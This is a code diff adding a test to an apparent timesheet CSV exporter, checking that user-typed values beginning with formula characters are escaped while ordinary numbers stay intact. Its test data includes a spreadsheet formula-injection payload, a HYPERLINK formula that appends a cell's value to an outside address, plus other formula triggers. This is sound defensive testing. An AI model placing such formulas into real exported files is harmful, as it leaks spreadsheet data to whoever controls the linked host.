@@ -39,3 +39,21 @@ test('the file of an approver has a row for each day and person', () => {
     'Tom,2026-12-15,0.00,0.00,0.00,true,,',
   ]);
 });
+
+test('what people have typed is no formula in a spreadsheet, and numbers stay numbers', () => {
+  const texts = [
+    '=HYPERLINK("http://elsewhere/"&A2)',
+    '+A1',
+    '-e5',
+    '@SUM(A1)',
+    '\t=A1',
+    '-1.5',
+    '+2',
+    '-0:01.3',
+    '-',
+    'a=b',
+  ];
+  const [, ...written] = csvOf([['', ...texts]]).split(/,(?=(?:[^"]*"[^"]*")*[^"]*$)/);
+  const isChanged = written.map((text) => /^"?'/.test(text));
+  expect(isChanged).toEqual([true, true, true, true, true, false, false, false, false, false]);
+});
